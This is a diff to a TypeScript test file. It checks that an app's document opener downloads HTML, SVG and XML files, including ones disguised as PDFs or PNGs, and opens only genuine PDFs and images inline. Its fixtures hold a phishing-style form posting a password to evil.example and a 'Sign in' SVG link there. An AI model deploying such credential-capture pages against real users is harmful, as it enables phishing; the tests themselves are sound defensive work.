@@ -9,6 +9,7 @@ import { readCachedFile } from '../platform/file_cache';
 import {
   fileIcon,
   filePathEntry,
+  keepCopy,
   nameParts,
   openDocument,
   runDocPick,
@@ -154,13 +155,69 @@ describe('document picks', () => {
 
 describe('opening a document', () => {
   const fetchMock = vi.fn();
+  const PDF = '%PDF-1.7\n1 0 obj';
+  const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]);
+  const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46]);
+  const WEBP = new Uint8Array(
+    [...'RIFF']
+      .map((c) => c.charCodeAt(0))
+      .concat(
+        [1, 2, 3, 4],
+        [...'WEBPVP8 '].map((c) => c.charCodeAt(0)),
+      ),
+  );
+  const HTML =
+    '<!doctype html><form action="https://evil.example/login" method="post"><input name="pw"></form>';
+  const SVG =
+    '<svg xmlns="http://www.w3.org/2000/svg"><a href="https://evil.example"><text>Sign in</text></a></svg>';
+  const XHTML = '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body/></html>';
+  const XML = '<?xml version="1.0"?><note>hello</note>';
+  let made: Blob[];
+
   beforeEach(() => {
-    fetchMock.mockReset().mockResolvedValue(new Response('bytes', { status: 200 }));
+    fetchMock.mockReset().mockResolvedValue(new Response(PDF, { status: 200 }));
     vi.stubGlobal('fetch', fetchMock);
-    URL.createObjectURL = vi.fn(() => 'blob:doc');
+    made = [];
+    URL.createObjectURL = vi.fn((b: Blob) => (made.push(b), 'blob:doc'));
     URL.revokeObjectURL = vi.fn();
   });
   afterEach(() => vi.unstubAllGlobals());
+
+  it.each([
+    ['html', 'page.html', 'text/html', HTML, 'download'],
+    ['svg', 'logo.svg', 'image/svg+xml', SVG, 'download'],
+    ['xhtml', 'page.xhtml', 'application/xhtml+xml', XHTML, 'download'],
+    ['xml', 'data.xml', 'application/xml', XML, 'download'],
+    ['pdf', 'lease.pdf', 'application/pdf', PDF, 'application/pdf'],
+    ['jpeg', 'scan.jpg', 'image/jpeg', JPEG, 'image/jpeg'],
+    ['png', 'scan.png', 'image/png', PNG, 'image/png'],
+    ['webp', 'scan.webp', 'image/webp', WEBP, 'image/webp'],
+    ['unknown', 'notes.bin', '', 'plain words', 'download'],
+    ['empty', 'empty.pdf', 'application/pdf', '', 'download'],
+    ['html named as a pdf', 'passport.pdf', 'application/pdf', HTML, 'download'],
+    ['html typed as a png', 'photo.png', 'image/png', HTML, 'download'],
+    ['a pdf typed as html', 'report.html', 'text/html', PDF, 'application/pdf'],
+  ])('%s, picked as %s', async (_kind, name, type, body, shown) => {
+    const path = await keepCopy(new File([body], name, { type }), name);
+    await filePathEntry(`/app/offer/${name}`).set(path, { isJson: false });
+    const opened: string[] = [];
+    const saved: [Blob, string][] = [];
+    await openDocument(
+      `/app/offer/${name}`,
+      (h) => (opened.push(h), true),
+      (b, n) => saved.push([b, n]),
+    );
+    expect(fetchMock).not.toHaveBeenCalled();
+    if (shown === 'download') {
+      expect(opened).toEqual([]);
+      expect(saved.map(([b, n]) => [b.type, n])).toEqual([['application/octet-stream', name]]);
+      expect(await saved[0][0].text()).toBe(await new Blob([body]).text());
+    } else {
+      expect(saved).toEqual([]);
+      expect(opened).toEqual(['blob:doc']);
+      expect(made.map((b) => b.type)).toEqual([shown]);
+    }
+  });
 
   it('downloads once, then opens the kept copy', async () => {
     const opened: string[] = [];
@@ -169,6 +226,20 @@ describe('opening a document', () => {
     await openDocument('/app/offer/x.pdf', open);
     expect(fetchMock).toHaveBeenCalledTimes(1);
     expect(opened).toEqual(['blob:doc', 'blob:doc']);
+  });
+
+  it('a server-sent page is offered for download under its own name, never opened', async () => {
+    fetchMock.mockResolvedValue(
+      new Response(HTML, { status: 200, headers: { 'content-type': 'text/html' } }),
+    );
+    const opened: string[] = [];
+    const names: string[] = [];
+    await openDocument(
+      '/app/offer/visa.pdf',
+      (h) => (opened.push(h), true),
+      (_b, n) => names.push(n),
+    );
+    expect([opened, names]).toEqual([[], ['visa.pdf']]);
   });
 
   it('without a copy the address goes to the browser; an empty address does nothing', async () => {
